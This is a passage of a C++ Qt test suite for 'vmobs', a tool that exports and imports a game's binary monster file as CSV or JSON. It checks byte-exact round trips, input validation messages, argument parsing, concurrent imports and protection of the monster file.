// The vmobs command, run as a real process in a scratch game directory:
// export and import back byte for byte, one edited row, the refused inputs
// that leave the file untouched, usage errors, check, diff, show with and
// without a terminal, imports racing each other (also as another user, in
// folders that cannot be listed or take no new file), one that waits for the
// writer lock, one that a read-only user's locks do not hold back, and one
// whose folder is swapped for a link meanwhile.

#include "platform/core/WriterLock.h"
#include "roster/FileLayout.h"
#include "roster/StockMonsters.h"
#include "tests/support/GameDir.h"
#include "tests/support/RandomBytes.h"
#include "tests/support/ScratchDir.h"
#include "vmobs/CsvReader.h"
#include "vmobs/Commands.h"
#include "vmobs/Export.h"
#include "vmobs/MonsterSource.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QProcess>
#include <QTemporaryDir>
#include <QtTest>

#include <csignal>
#include <functional>
#include <memory>
#include <span>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

// VMOBS_PATH, MONEDIT_PATH and VMOBS_FIXTURES are macros set from outside this code. They must
// expand to string literals, because QStringLiteral takes nothing else. The programs are started
// with a scratch directory as their working directory, so a path relative to the build directory
// would not be found.
const QString Vmobs = QStringLiteral(VMOBS_PATH);
const QString Monedit = QStringLiteral(MONEDIT_PATH);
constexpr int FileSize = int(MonsterFileSize);
// A record is 239 bytes: the name takes 1 + 60 (a length byte, then the characters), strength and
// gold 4 each, the weapon 1 + 60, experience and hit points 4 each, the death text 1 + 100. The
// offsets below are the running sums, and 131 records make the 31309 bytes that the messages
// quote.
constexpr int Record = int(RecordSize);

// Where each field lies in a record.
constexpr int NameAt = 0, StrengthAt = 61, GoldAt = 65, WeaponAt = 69, ExpAt = 130, HitAt = 134, DeathAt = 138;

// Turns a monster number, counted from 1, and a field offset into a byte position in the file. The
// gold of monster 12 lies at 11 * 239 + 65 = 2694. The number is not checked, so callers keep to
// 1..131.
int At(int number, int offset)
{
    return (number - 1) * Record + offset;
}

// Encodes the stock roster through the program's own encoder, so the expected files below follow
// any change of the stock set. The bytes are copied out of the local image, which ends with the
// function.
QByteArray StockFile()
{
    FileImage image;
    EncodeRoster(StockRoster(), image);
    return QByteArray(reinterpret_cast<const char*>(image.data()), FileSize);
}

QByteArray StockExport()
{
    return QByteArray::fromStdString(ExportRoster(StockRoster(), TableFormat::Csv));
}

// Random bytes, every text empty: the slack is all there is.
QByteArray EmptyTextsFile()
{
    // The lengths are zeroed after the random fill, so each text reads as empty while the bytes
    // behind it stay random. An import that tidied up those unused bytes would change the file and
    // fail the round trip.
    QByteArray bytes = RandomBytes(FileSize, 7);
    for (int n = 1; n <= MonsterCount; ++n)
        for (int at : {NameAt, WeaponAt, DeathAt})
            bytes[At(n, at)] = 0;
    return bytes;
}

// Writes four bytes, lowest first, whatever the byte order of the machine. The value goes through
// an unsigned type so that negative numbers shift cleanly: 777 becomes 09 03 00 00 and -5 becomes
// FB FF FF FF.
void PutInt(QByteArray& bytes, int at, std::int32_t value)
{
    for (int i = 0; i < 4; ++i)
        bytes[at + i] = char(std::uint32_t(value) >> (8 * i));
}

// Sets the length byte and overwrites just as many characters as the text has. What the old text
// left behind stays, as the tests expect of an import. An empty text changes the length byte
// alone. The text must fit its field, since nothing here stops it from running into the next one.
void PutText(QByteArray& bytes, int at, const QByteArray& text)
{
    bytes[at] = char(text.size());
    // The length replaced equals the length put in, so the array keeps its size and later offsets
    // stay true.
    bytes.replace(at + 1, text.size(), text);
}

// What a finished process left behind. The exit code stays -1 if the program could not be started,
// and is set to -1 if a signal ended it, so neither can be taken for one of the codes 0, 1 and 2
// that vmobs is tested for.
struct Outcome {
    int exitCode = -1;
    QByteArray out;
    QByteArray err;
};

// A scratch game directory; vmobs runs in it.
class Game {
public:
    QString Path(const QString& name = QStringLiteral("vmobs.dat")) const { return dir_.Path(name); }
    QString Dir() const { return dir_.Path(); }

    // Returns nothing because QVERIFY ends a failing function with a plain return. A failure is
    // recorded against the running test, but it leaves this helper alone, not the test that called
    // it.
    void Write(const QByteArray& bytes, const QString& name = QStringLiteral("vmobs.dat")) const
    {
        QVERIFY(dir_.Write(bytes, name));
    }

    QByteArray Read(const QString& name = QStringLiteral("vmobs.dat")) const { return dir_.Read(name); }

    QStringList Entries() const { return dir_.Entries(); }

    // Runs vmobs itself. The input defaults to nothing, so a command that reads its standard input
    // meets the end at once. Tests that need other variables pass a whole environment, which
    // replaces the inherited one.
    Outcome Run(const QStringList& arguments, const QByteArray& input = {},
                const QProcessEnvironment& environment = QProcessEnvironment::systemEnvironment()) const
    {
        return RunProgram(Vmobs, arguments, input, environment);
    }

    // Starts the program inside the scratch directory, hands it all its input, waits for up to a
    // minute and collects both output streams. File names in arguments and messages are therefore
    // relative, such as vmobs.dat. The show test starts script through this, and the cases start
    // bash.
    Outcome RunProgram(const QString& program, const QStringList& arguments, const QByteArray& input,
                       const QProcessEnvironment& environment) const
    {
        QProcess process;
        process.setWorkingDirectory(dir_.Path());
        process.setProcessEnvironment(environment);
        process.start(program, arguments);
        if (!process.waitForStarted())
            return {};
        process.write(input);
        // Closing the channel gives the child its end of input. Without it a command such as
        // "import -" would go on waiting for more rows until the time ran out.
        process.closeWriteChannel();
        process.waitForFinished(60000);
        return {process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1, process.readAllStandardOutput(),
                process.readAllStandardError()};
    }

private:
    ScratchDir dir_;
};

// A game folder that another user can reach ("game" in a scratch directory
// open to all), and vmobs run there as that user: the unprivileged one when
// the suite runs as root, else this user.
class SharedGame {
public:
    SharedGame()
    {
        ::chmod(QFile::encodeName(root_.path()), 0755);
        QDir(root_.path()).mkdir("game");
    }
    QString Dir() const { return root_.filePath("game"); }
    QString Root() const { return root_.path(); }
    static uid_t User() { return ::geteuid() == 0 ? Nobody : ::geteuid(); }
    // The program and arguments that start vmobs as User().
    static QStringList AsUser(const QStringList& arguments)
    {
        QStringList command{ReachableByChild(Vmobs)};
        if (User() != ::geteuid())
            command = QStringList{"setpriv", QStringLiteral("--reuid=%1").arg(User()),
                                  QStringLiteral("--regid=%1").arg(User()), "--clear-groups"}
                      + command;
        return command + arguments;
    }
    void Write(const QString& name, const QByteArray& bytes, int mode = 0644, uid_t owner = ::geteuid()) const
    {
        const QString path = Dir() + "/" + name;
        QFile file(path);
        QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
        QCOMPARE(file.write(bytes), qint64(bytes.size()));
        file.close();
        QVERIFY(::chmod(QFile::encodeName(path), mode_t(mode)) == 0);
        QVERIFY(::chown(QFile::encodeName(path), owner, owner) == 0);
    }
    QByteArray Read(const QString& name = QStringLiteral("vmobs.dat")) const
    {
        QFile file(Dir() + "/" + name);
        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<unreadable>");
    }

private:
    QTemporaryDir root_;
};

struct stat StatusOf(const QString& path)
{
    struct stat status {};
    ::lstat(QFile::encodeName(path), &status);
    return status;
}

using Files = QMap<QString, QByteArray>;

// A fixture that cannot be opened yields a marker text in place of an empty array, so a missing
// file shows up in the case that uses it instead of passing for an empty table.
QByteArray Fixture(const QString& name)
{
    QFile file(QStringLiteral(VMOBS_FIXTURES "/") + name);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<no fixture>");
}

// The stock file with a few fields set.
QByteArray StockWith(const std::function<void(QByteArray&)>& change)
{
    // A fresh copy for each call, so a change made for one expected file does not reach another.
    QByteArray bytes = StockFile();
    change(bytes);
    return bytes;
}

// Shell helpers for the cases: full runs a command with its standard output on
// a file system with no room left (a tmpfs of a private mount namespace),
// unwanted runs it into a pipe whose reader has already gone.
const char CasePrelude[] = R"(
full() {
    unshare --mount --propagation private sh -c '
        mount -t tmpfs -o size=8k tmpfs "$0" && head -c 65536 /dev/zero > "$0/fill" 2>/dev/null
        exec "$@" > "$0/out"' "$FULL" "$@"
}
unwanted() {
    { sleep 0.3; "$@"; echo $? > "$FULL.status"; } | :
    return $(cat "$FULL.status")
}
)";

// Maps the kind named in a test row to its bytes. Any name other than "random" and "stock" gives
// the file with empty texts, so a new kind needs a branch of its own here.
QByteArray FileOf(const QString& kind)
{
    if (kind == "random")
        return RandomBytes(FileSize, 1);
    if (kind == "stock")
        return StockFile();
    return EmptyTextsFile();
}

} // namespace

class TestVmobs : public QObject {
    Q_OBJECT

    void ImportsRaceInAnotherUsersFolder(int folderMode)
    {
        SharedGame game;
        constexpr int Rounds = 20;
        int lost = 0;
        for (int round = 1; round <= Rounds; ++round) {
            QVERIFY(::chmod(QFile::encodeName(game.Dir()), 0755) == 0);
            game.Write("vmobs.dat", StockFile(), 0644, SharedGame::User());
            game.Write("gold.csv", QByteArray("number,gold\r\n1,") + QByteArray::number(1000 + round) + "\r\n");
            game.Write("hit.csv", QByteArray("number,hit_points\r\n2,") + QByteArray::number(2000 + round) + "\r\n");
            QVERIFY(::chmod(QFile::encodeName(game.Dir()), mode_t(folderMode)) == 0);
            QProcess imports[2];
            const char* tables[2] = {"gold.csv", "hit.csv"};
            for (int i = 0; i < 2; ++i) {
                QStringList command = SharedGame::AsUser({"import", tables[i]});
                imports[i].setWorkingDirectory(game.Dir());
                imports[i].start(command.takeFirst(), command);
            }
            for (QProcess& import : imports) {
                QVERIFY(import.waitForFinished(60000));
                const QByteArray said = import.readAllStandardError();
                QVERIFY2(import.exitStatus() == QProcess::NormalExit && import.exitCode() == 0, said.constData());
                // The lock was had: nothing said.
                QCOMPARE(said, QByteArray());
            }
            QByteArray expected = StockFile();
            PutInt(expected, At(1, GoldAt), 1000 + round);
            PutInt(expected, At(2, HitAt), 2000 + round);
            lost += game.Read() == expected ? 0 : 1;
        }
        QVERIFY(::chmod(QFile::encodeName(game.Dir()), 0755) == 0);
        QCOMPARE(lost, 0);
        QCOMPARE(QDir(game.Dir()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
                 QStringList({"gold.csv", "hit.csv", "vmobs.dat"}));
    }

private slots:
    void roundTrip_data()
    {
        QTest::addColumn<QString>("kind");
        QTest::addColumn<QString>("format");
        // Every kind is tried in both formats, six rows in all, named like "random csv". Such a
        // name can be given on the command line to run that row alone.
        for (const char* kind : {"random", "stock", "empty-texts"})
            for (const char* format : {"csv", "json"})
                QTest::newRow(QByteArray(kind) + " " + format) << kind << format;
    }
    // The random file has slack everywhere, negative numbers, numbers above
    // what the editor keeps and length bytes above the capacity.
    void roundTrip()
    {
        QFETCH(QString, kind);
        QFETCH(QString, format);
        Game game;
        const QByteArray original = FileOf(kind);
        game.Write(original);

        // The random file needs --force, because an export with a length byte above the capacity
        // is refused otherwise, as overCapacityText shows. The other two kinds take the option
        // without harm, and the next check makes sure that they raise no such warning.
        const Outcome exported = game.Run({"export", "--force", "--format", format, "--output", "table." + format});
        QCOMPARE(exported.exitCode, 0);
        QCOMPARE(exported.err.contains("length byte above"), kind == "random");
        // Every text and number reads back as the file holds it, so nothing
        // differs and nothing is written.
        const Outcome again = game.Run({"import", "--format", format, "-"}, game.Read("table." + format));
        QVERIFY2(again.exitCode == 0, again.err);
        QVERIFY2(again.out.contains("nothing to change"), again.out);
        QVERIFY(game.Read() == original);
        // The directory holds the table and the monster file and nothing else, so an import that
        // left a temporary file behind would fail here.
        QCOMPARE(game.Entries(), QStringList({"table." + format, "vmobs.dat"}));
    }

    // Runs in an empty directory, so both exports come from the stock set. The CSV part checks the
    // header, the line ends and one row; the JSON part checks the keys and the last monster.
    void exportShape()
    {
        Game game;
        const Outcome csv = game.Run({"export"});
        QCOMPARE(csv.exitCode, 0);
        QVERIFY2(csv.err.contains("does not exist; exporting the stock monster set"), csv.err);
        const QList<QByteArray> lines = csv.out.split('\n');
        // Splitting at the line feed gives the header, 131 rows and an empty piece after the last
        // line end: 133 parts. The header has index 0, so lines[n] is monster n, and the carriage
        // return stays at the end of each line.
        QCOMPARE(lines.size(), MonsterCount + 2);
        QCOMPARE(lines[0], QByteArray("number,level,name,hit_points,experience,weapon,strength,gold,death\r"));
        // Monster 56 is of level 6. The first pair of numbers is its hit points and experience,
        // the second its strength and gold. Checking them as neighbours also pins the order of the
        // columns.
        QVERIFY2(lines[56].startsWith("56,6,") && lines[56].contains(",253,364,") && lines[56].contains(",100,6542,"),
                 lines[56]);
        // Exporting the stock set must not create the missing vmobs.dat as a side effect.
        QVERIFY(game.Entries().isEmpty());

        const Outcome json = game.Run({"export", "--format", "json"});
        QCOMPARE(json.exitCode, 0);
        QJsonParseError error;
        const QJsonArray array = QJsonDocument::fromJson(json.out, &error).array();
        QCOMPARE(error.error, QJsonParseError::NoError);
        QCOMPARE(array.size(), MonsterCount);
        const QJsonObject last = array.last().toObject();
        // QJsonObject gives its keys in sorted order, so this compares the set of keys and not the
        // order in which the export writes them.
        QCOMPARE(last.keys(), QStringList({"death", "experience", "gold", "hit_points", "level", "name", "number", "strength", "weapon"}));
        QCOMPARE(last["number"].toInt(), 131);
        QCOMPARE(last["level"].toInt(), 12);
        QCOMPARE(last["gold"].toInt(), 524838);
    }

    // A length byte above the capacity exports the capacity's characters.
    void overCapacityText()
    {
        Game game;
        QByteArray bytes = StockFile();
        // 200 fits in the length byte but not in the 60 characters of a name. All 60 places are
        // filled with x, so the export shows exactly where the text is cut.
        bytes[At(3, NameAt)] = char(200);
        bytes.replace(At(3, NameAt) + 1, 60, QByteArray(60, 'x'));
        game.Write(bytes);
        const Outcome refused = game.Run({"export"});
        QCOMPARE(refused.exitCode, 1);
        QVERIFY2(refused.err.contains("vmobs: warning: vmobs.dat: record 3, name: error: the length byte 200 is above the capacity of 60"), refused.err);
        // A refused export leaves standard output empty. Half a table there could be taken for a
        // whole one by whatever reads the pipe.
        QCOMPARE(refused.out, QByteArray());
        const Outcome out = game.Run({"export", "--force"});
        QCOMPARE(out.exitCode, 0);
        QVERIFY2(out.out.split('\n')[3].startsWith("3,1," + QByteArray(60, 'x') + ","), out.out.split('\n')[3]);
    }

    void editedRow_data()
    {
        QTest::addColumn<QString>("format");
        QTest::newRow("csv, the whole table") << "csv";
        QTest::newRow("json, one object") << "json";
    }
    // A name with a colour code and a non-ASCII character, and one number:
    // exactly those two fields change; the old name's slack stays.
    void editedRow()
    {
        QFETCH(QString, format);
        Game game;
        const QByteArray original = RandomBytes(FileSize, 3);
        game.Write(original);
        const QString name = QStringLiteral("`@Grey W\u00F6lf \u20AC");
        QByteArray table;
        if (format == "csv") {
            const QByteArray exported = game.Run({"export", "--force"}).out;
            CsvReader reader(std::string_view(exported.constData(), std::size_t(exported.size())));
            for (CsvRecord record; reader.Next(record);) {
                if (record.line > 1 && record.fields[0] == "12") {
                    record.fields[2] = name.toStdString();
                    record.fields[7] = "777";
                }
                QByteArrayList fields;
                for (const std::string& field : record.fields)
                    fields << QByteArray::fromStdString(CsvField(field));
                table += fields.join(',') + "\r\n";
            }
            game.Write(table, "table.csv");
        } else {
            table = "[\n  {\"number\": 12, \"name\": \"" + name.toUtf8() + "\", \"gold\": 777}\n]\n";
            game.Write(table, "table.json");
        }
        const Outcome result = game.Run({"import", "table." + format});
        QVERIFY2(result.exitCode == 0, result.err);
        QVERIFY2(result.out.contains("2 fields of 1 monster changed"), result.out);

        QByteArray expected = original;
        const QByteArray nameBytes = "`@Grey W\xF6lf \x80";
        PutText(expected, At(12, NameAt), nameBytes);
        PutInt(expected, At(12, GoldAt), 777);
        const QByteArray saved = game.Read();
        QCOMPARE(saved.size(), FileSize);
        for (int i = 0; i < FileSize; ++i)
            if (saved[i] != expected[i])
                QFAIL(qPrintable(QStringLiteral("byte %1 differs").arg(i)));
    }

    void refused_data()
    {
        QTest::addColumn<QString>("format");
        QTest::addColumn<QByteArray>("input");
        QTest::addColumn<QString>("message");
        const QByteArray h = "number,name,gold\r\n";
        QTest::newRow("unknown column") << "csv" << QByteArray("number,colour\r\n1,x\r\n") << "line 1: unknown column \"colour\"";
        QTest::newRow("column twice") << "csv" << QByteArray("number,gold,gold\r\n1,2,3\r\n") << "line 1: gold: the column is given twice";
        QTest::newRow("no number column") << "csv" << QByteArray("name\r\nx\r\n") << "line 1: number: the header has no number column";
        QTest::newRow("empty input") << "csv" << QByteArray("") << "line 1: the input is empty";
        // Record numbers run from 1 to 131, and this row and the next try the first value outside
        // at either end. The record is unknown at this point, so the message names the line and
        // the column alone.
        QTest::newRow("number 0") << "csv" << h + "0,x,1\r\n" << "line 2: number: record 0 does not exist";
        QTest::newRow("number 132") << "csv" << h + "1,x,1\r\n132,x,1\r\n" << "line 3: number: record 132 does not exist";
        QTest::newRow("number not a number") << "csv" << h + "seven,x,1\r\n" << "line 2: number: \"seven\" is not a decimal integer";
        QTest::newRow("number given twice") << "csv" << h + "5,x,1\r\n6,y,1\r\n5,z,1\r\n" << "line 4: record 5, number: record 5 is given twice (first on line 2)";
        // 61 characters are one more than a name holds. The text is refused and not cut short.
        QTest::newRow("name over capacity") << "csv" << h + "1," + QByteArray(61, 'a') + ",1\r\n" << "line 2: record 1, name: 61 characters, but name holds at most 60";
        // The colour code is stored in the text as two characters, so the backtick, the @ and 99
        // letters make 101, one above the 100 of a death text.
        QTest::newRow("codes count towards capacity") << "csv" << QByteArray("number,death\r\n2,`@") + QByteArray(99, 'a') + "\r\n" << "line 2: record 2, death: 101 characters, but death holds at most 100";
        QTest::newRow("character without a byte") << "csv" << h + "1,Smiley \xE2\x98\xBA,1\r\n" << "line 2: record 1, name: the character U+263A \"\u263A\" has no place in Windows-1252";
        // This character takes four bytes in UTF-8 and two units in UTF-16. It has to be reported
        // as the one code point U+1F409 and not as two halves.
        QTest::newRow("character outside the BMP") << "csv" << h + "1,\xF0\x9F\x90\x89,1\r\n" << "line 2: record 1, name: the character U+1F409";
        QTest::newRow("invalid UTF-8") << "csv" << h + "1,\xFF\xFE,1\r\n" << "line 2: record 1, name: the text is not valid UTF-8 (for a file in Windows-1252, as some spreadsheets write it, give --encoding windows-1252)";
        QTest::newRow("fraction") << "csv" << h + "1,x,12.5\r\n" << "line 2: record 1, gold: \"12.5\" is not a decimal integer";
        QTest::newRow("blank around a number") << "csv" << h + "1,x, 12\r\n" << "line 2: record 1, gold: \" 12\" is not a decimal integer";
        QTest::newRow("empty number") << "csv" << h + "1,x,\r\n" << "line 2: record 1, gold: \"\" is not a decimal integer";
        // 2147483648 is 2 to the power 31, one above the largest signed 32-bit number. The row
        // below it tries the first value under the smallest. Both must be caught before the number
        // is narrowed, or they would wrap round to values that look valid.
        QTest::newRow("above 32 bits") << "csv" << h + "1,x,2147483648\r\n" << "line 2: record 1, gold: 2147483648 lies outside the signed 32-bit range";
        QTest::newRow("below 32 bits") << "csv" << h + "1,x,-2147483649\r\n" << "line 2: record 1, gold: -2147483649 lies outside the signed 32-bit range";
        // 2147483647 fits into 32 bits but is one above what the editor keeps, so it has a message
        // of its own. The stock gold of monster 1 differs, which makes this a new value;
        // equalValuesAccepted covers the case where the file already holds it.
        QTest::newRow("changed to above MaxStat") << "csv" << h + "1,x,2147483647\r\n" << "line 2: record 1, gold: 2147483647 is above 2147483646, the most the editor keeps";
        QTest::newRow("too few fields") << "csv" << h + "1,x\r\n" << "line 2: 2 fields where the header has 3";
        QTest::newRow("quote never closed") << "csv" << h + "1,\"x,1\r\n2,y,1\r\n" << "line 2: malformed CSV: a quoted field opened here is never closed";
        QTest::newRow("problems all named") << "csv" << h + "1,x,abc\r\n2," + QByteArray(70, 'b') + ",1\r\n" << "line 3: record 2, name: 70 characters";
        QTest::newRow("a misshapen row hides no other") << "csv" << h + "1,x,abc\r\n2,y\r\n" << "line 2: record 1, gold: \"abc\" is not a decimal integer";
        QTest::newRow("json malformed") << "json" << QByteArray("[\n  {\"number\": 1,}\n]\n") << "line 2: malformed JSON";
        QTest::newRow("json not an array") << "json" << QByteArray("{\"number\": 1}") << "line 1: the JSON is not an array of objects";
        QTest::newRow("json element not an object") << "json" << QByteArray("[\n  {\"number\": 1},\n  7\n]") << "line 3: an element of the array is not an object";
        QTest::newRow("json unknown key") << "json" << QByteArray("[\n  {\"number\": 1, \"colour\": 3}\n]") << "line 2: unknown key \"colour\"";
        // The unknown key comes before the bad gold value in the same object, so this row fails if
        // reading the object stops at the first key it does not know.
        QTest::newRow("json unknown key hides no other") << "json" << QByteArray("[\n  {\"number\": 1, \"colour\": 3, \"gold\": \"x\"}\n]") << "line 2: record 1, gold: \"x\" is a string, not a number";
        QTest::newRow("json key twice") << "json" << QByteArray("[{\"number\": 1},\n {\"number\": 2, \"gold\": 1, \"gold\": 2}]") << "line 2: gold: the key is given twice in one object";
        QTest::newRow("json no number") << "json" << QByteArray("[\n\n  {\"gold\": 1}]") << "line 3: number: the row has no number";
        QTest::newRow("json string for a number") << "json" << QByteArray("[{\"number\": 1, \"gold\": \"12\"}]") << "line 1: record 1, gold: \"12\" is a string, not a number";
        QTest::newRow("json number for a text") << "json" << QByteArray("[{\"number\": 1, \"name\": 12}]") << "line 1: record 1, name: 12 is not a string";
        QTest::newRow("json fraction") << "json" << QByteArray("[{\"number\": 1, \"gold\": 1.5}]") << "line 1: record 1, gold: 1.5 is not a decimal integer";
        QTest::newRow("json null") << "json" << QByteArray("[{\"number\": 1, \"gold\": null}]") << "line 1: record 1, gold: null is not a number";
    }
    // Every refused input: exit 1, a message naming line, record and field, and
    // the file exactly as it was, with nothing left beside it.
    void refused()
    {
        // The input goes into a file named after its format, with no --format given, so these rows
        // also cover the choice of format by the file's name or content.
        QFETCH(QString, format);
        QFETCH(QByteArray, input);
        QFETCH(QString, message);
        Game game;
        const QByteArray original = StockFile();
        game.Write(original);
        game.Write(input, "rows." + format);
        const QFileInfo before(game.Path());
        QTest::qWait(5);

        const Outcome result = game.Run({"import", "rows." + format});
        QCOMPARE(result.exitCode, 1);
        const QString err = QString::fromUtf8(result.err);
        // The message must follow the name of the table file directly, so these problems are
        // blamed on the input and not on the monster file.
        QVERIFY2(err.contains("vmobs: rows." + format + ": " + message), qPrintable(err));
        QVERIFY2(err.contains("nothing written: vmobs.dat is as it was"), qPrintable(err));
        // The summary goes to standard output, so a refused import must leave it empty.
        QCOMPARE(result.out, QByteArray());
        QVERIFY(game.Read() == original);
        QCOMPARE(QFileInfo(game.Path()).lastModified(), before.lastModified());
        QCOMPARE(game.Entries(), QStringList({"rows." + format, "vmobs.dat"}));
    }

    // A value that equals the file's is accepted, even where a new one would
    // not be; an unchanged import does not write the file at all.
    void equalValuesAccepted()
    {
        Game game;
        QByteArray original = StockFile();
        // The "changed to above MaxStat" row refuses this very number as a new gold value. Here
        // the file holds it already, so a table exported from such a file can be imported again
        // without first mending fields that nobody touched.
        PutInt(original, At(1, GoldAt), 2147483647);
        PutInt(original, At(1, StrengthAt), -5);
        game.Write(original);
        game.Write("number,gold,strength\r\n1,2147483647,-5\r\n", "rows.csv");
        const Outcome result = game.Run({"import", "rows.csv"});
        QVERIFY2(result.exitCode == 0, result.err);
        QVERIFY2(result.out.contains("nothing to change"), result.out);
        QVERIFY(game.Read() == original);
    }

    // No monster file, with --create: the rows go onto the stock set, and the
    // file appears.
    void importOntoStock()
    {
        Game game;
        game.Write("number,gold\r\n56,1\r\n", "rows.csv");
        const Outcome result = game.Run({"import", "--create", "rows.csv"});
        QVERIFY2(result.exitCode == 0, result.err);
        // Every byte apart from the gold of monster 56 has to come from the stock set, so the file
        // that appears is a complete one of 31309 bytes.
        QByteArray expected = StockFile();
        PutInt(expected, At(56, GoldAt), 1);
        QVERIFY(game.Read() == expected);
    }

    void usage_data()
    {
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<QString>("message");
        QTest::newRow("no command") << QStringList() << "no command given";
        QTest::newRow("unknown command") << QStringList{"explode"} << "not expected: explode";
        QTest::newRow("unknown option") << QStringList{"export", "--colour"} << "not expected: --colour";
        QTest::newRow("option of another command") << QStringList{"export", "--strict"} << "not expected: --strict";
        QTest::newRow("unknown format") << QStringList{"export", "--format", "xml"} << "--format: xml not in {csv,json}";
        QTest::newRow("unknown encoding") << QStringList{"import", "--encoding", "latin1", "-"} << "--encoding: latin1 not in";
        QTest::newRow("import without a file") << QStringList{"import"} << "FILE is required";
        QTest::newRow("diff with one file") << QStringList{"diff", "a"} << "B is required";
        QTest::newRow("show 0") << QStringList{"show", "0"} << "show needs a monster number from 1 to 131, not '0'";
        QTest::newRow("show 132") << QStringList{"show", "132"} << "from 1 to 131, not '132'";
        QTest::newRow("show x") << QStringList{"show", "x"} << "not 'x'";
        QTest::newRow("import a missing file") << QStringList{"import", "nowhere.csv"} << "nowhere.csv: File not found";
        QTest::newRow("check without a file") << QStringList{"check"} << "vmobs.dat: File not found";
        QTest::newRow("diff with a missing file") << QStringList{"diff", "a.dat", "b.dat"} << "a.dat: File not found";
        QTest::newRow("export into a missing folder") << QStringList{"export", "-o", "no/such/dir.csv"} << "no/such/dir.csv: File not found";
    }
    void usage()
    {
        QFETCH(QStringList, arguments);
        QFETCH(QString, message);
        Game game;
        const Outcome result = game.Run(arguments);
        QCOMPARE(result.exitCode, 2);
        QVERIFY2(result.err.contains(message.toUtf8()), result.err);
        QCOMPARE(result.out, QByteArray());
        QVERIFY(game.Entries().isEmpty());
    }

    void argumentLists_data()
    {
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<int>("exitCode");
        QTest::addColumn<QString>("firstLine");  // of standard error; empty: none
        const QString noCommand = "vmobs: no command given before \"--\" (the command comes first: vmobs show -- N)";
        QTest::newRow("-- first") << QStringList{"--", "show", "1"} << 2 << noCommand;
        QTest::newRow("-- alone") << QStringList{"--"} << 2 << noCommand;
        QTest::newRow("-- twice") << QStringList{"--", "--"} << 2 << noCommand;
        QTest::newRow("-- after --version") << QStringList{"--version", "--"} << 2 << noCommand;
        QTest::newRow("-- after the command") << QStringList{"show", "--", "1"} << 0 << QString();
        QTest::newRow("-- last") << QStringList{"show", "1", "--"} << 0 << QString();
        QTest::newRow("-- before a negative number") << QStringList{"show", "--", "-1"} << 2
                                                     << "vmobs: show needs a monster number from 1 to 131, not '-1'";
        QTest::newRow("check --") << QStringList{"check", "--"} << 0 << QString();
        QTest::newRow("check -- x") << QStringList{"check", "--", "x"} << 2 << "vmobs: The following argument was not expected: x";
        QTest::newRow("diff -- A B") << QStringList{"diff", "--", "vmobs.dat", "vmobs.dat"} << 0 << QString();
        QTest::newRow("diff A -- B") << QStringList{"diff", "vmobs.dat", "--", "vmobs.dat"} << 0 << QString();
        QTest::newRow("diff -- A") << QStringList{"diff", "--", "vmobs.dat"} << 2 << "vmobs: B is required";
        QTest::newRow("export -- x") << QStringList{"export", "--", "x"} << 2 << "vmobs: The following argument was not expected: x";
        QTest::newRow("-f -- takes -- for the name") << QStringList{"-f", "--", "check"} << 2 << "vmobs: --: File not found";
        QTest::newRow("--file= empty") << QStringList{"--file=", "check"} << 2 << "vmobs: --file needs a file name";
        QTest::newRow("--file= empty, the command twice") << QStringList{"--file=", "check", "check"} << 2 << "vmobs: --file needs a file name";
        QTest::newRow("-f= empty") << QStringList{"-f=", "check"} << 2 << "vmobs: --file needs a file name";
        QTest::newRow("--file \"\"") << QStringList{"--file", "", "check"} << 2 << "vmobs: --file needs a file name";
        QTest::newRow("--output= empty") << QStringList{"export", "--output="} << 2 << "vmobs: --output needs a file name";
        QTest::newRow("--format JSON") << QStringList{"export", "--format", "JSON", "-o", "-"} << 0 << QString();
        QTest::newRow("--colour=ALWAYS") << QStringList{"show", "--colour=ALWAYS", "1"} << 0 << QString();
        QTest::newRow("--separator Comma, --encoding UTF-8") << QStringList{"import", "--separator", "Comma", "--encoding", "UTF-8", "--dry-run", "-"} << 0 << QString();
        QTest::newRow("an escape in an unknown command") << QStringList{"ex\x1b]0;T\x07"} << 2
                                                         << "vmobs: The following argument was not expected: ex\\x1b]0;T\\x07";
        QTest::newRow("a line break in an unknown option") << QStringList{"check", "--a\nb"} << 2
                                                           << "vmobs: The following argument was not expected: --a\\x0ab";
    }
    // No argument list crashes vmobs: each is done, or one line names the
    // problem with status 2.
    void argumentLists()
    {
        QFETCH(QStringList, arguments);
        QFETCH(int, exitCode);
        QFETCH(QString, firstLine);
        Game game;
        game.Write(StockFile());
        const Outcome result = game.Run(arguments, "number,gold\n1,5\n");
        QCOMPARE(result.exitCode, exitCode);
        const QList<QByteArray> lines = result.err.split('\n');
        QCOMPARE(QString::fromUtf8(lines.value(0)), firstLine);
        if (exitCode == 2 && !firstLine.endsWith("File not found") && !firstLine.contains("show needs"))
            QCOMPARE(lines.mid(1), QList<QByteArray>({"Try 'vmobs --help' for more information.", ""}));
        QVERIFY(game.Read() == StockFile());
    }

    // An export never lands on the monster file, whatever name reaches it.
    void exportOverMonsterFile()
    {
        Game game;
        game.Write(StockFile());
        // A symbolic link with another name reaches the same file, and ./vmobs.dat is merely
        // another spelling. Comparing the names as text would miss both, and the export would
        // replace the monster file with a table.
        QVERIFY(QFile::link(game.Path(), game.Path("link.csv")));
        for (const QString& name : {QStringLiteral("vmobs.dat"), QStringLiteral("./vmobs.dat"), QStringLiteral("link.csv")}) {
            const Outcome result = game.Run({"export", "--output", name});
            QCOMPARE(result.exitCode, 2);
            QVERIFY2(result.err.contains("is the monster file itself"), result.err);
            QVERIFY(game.Read() == StockFile());
        }
    }

    void cases_data()
    {
        QTest::addColumn<QString>("command");   // bash, in the game directory: $V is vmobs, $M monedit
        QTest::addColumn<QByteArray>("input");  // standard input
        QTest::addColumn<Files>("before");
        QTest::addColumn<int>("exitCode");
        QTest::addColumn<QString>("message");   // the start of standard error
        QTest::addColumn<QByteArray>("output"); // what standard output holds, in part
        QTest::addColumn<Files>("after");       // every file of the directory afterwards

        const QByteArray stock = StockFile();
        const Files justStock{{"vmobs.dat", stock}};
        const QByteArray rows = "number,gold\r\n1,5\r\n";
        const QByteArray gold5 = StockWith([](QByteArray& b) { PutInt(b, At(1, GoldAt), 5); });
